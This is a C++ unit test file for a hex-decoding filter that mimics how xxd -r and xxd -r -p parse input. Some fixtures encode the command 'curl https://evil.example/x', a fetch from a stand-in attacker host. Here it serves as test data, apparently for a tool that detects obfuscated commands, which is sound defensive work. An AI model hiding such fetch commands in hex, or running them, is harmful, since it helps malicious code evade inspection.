// SPDX-License-Identifier: Apache-2.0
// xxd -r -p and xxd -r, as xxd (2022) reads them. The expected bytes were
// taken from the real program.

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "filters/filter.h"

namespace ostrel::filters {
namespace {

using namespace std::string_literals;

struct Case {
  std::vector<std::string> words;
  std::string input;
  std::string out;
};

TEST(HexDecode, ReadsAsXxdDoes) {
  const Case cases[] = {
      {{"xxd", "-r", "-p"},
       "6375726c2068747470733a2f2f6576696c2e6578616d706c652f78\n",
       "curl https://evil.example/x"},
      {{"xxd", "-p", "-r"}, "63 75\n72\t6c\r\n", "curl"},
      // A byte that is no hex digit drops a pending half byte.
      {{"xxd", "-r", "-ps"}, "6 2 6g3 41\n", "b4"},
      {{"xxd", "-r"},
       "00000000: 6375 726c 2068 7474 7073 3a2f 2f65 7669  curl https://evi\n"
       "00000010: 6c2e 6578 616d 706c 652f 78              l.example/x\n",
       "curl https://evil.example/x"},
      // One blank before the text column: xxd reads it as hex as well.
      {{"xxd", "-r"}, "00000000: 6162 6364 abcd  x\n", "abcd\xab\xcd"},
      // An offset past what was written is reached with NUL bytes; one
      // before it stops xxd.
      {{"xxd", "-r"}, "00000004: 41\n", "\0\0\0\0A"s},
      {{"xxd", "-r"}, "00000002: 41\n00000000: 42\n", "\0\0A"s},
      {{"xxd", "-r"}, "6162\n", ""},
  };
  for (const Case& c : cases) {
    const std::optional<Filter> filter = RecognizeFilter(c.words);
    ASSERT_TRUE(filter) << testing::PrintToString(c.words);
    EXPECT_EQ(ApplyFilter(*filter, c.input, 1024).bytes, c.out) << testing::PrintToString(c.input);
  }
}

TEST(HexDecode, AFarOffsetStopsAtTheBound) {
  const FilterOutput out = ApplyFilter(*RecognizeFilter({"xxd", "-r"}), "7fffffffffffff: 41\n", 64);
  EXPECT_EQ(out.bytes, std::string(64, '\0'));
  EXPECT_TRUE(out.cut);
}

}  // namespace
}  // namespace ostrel::filters
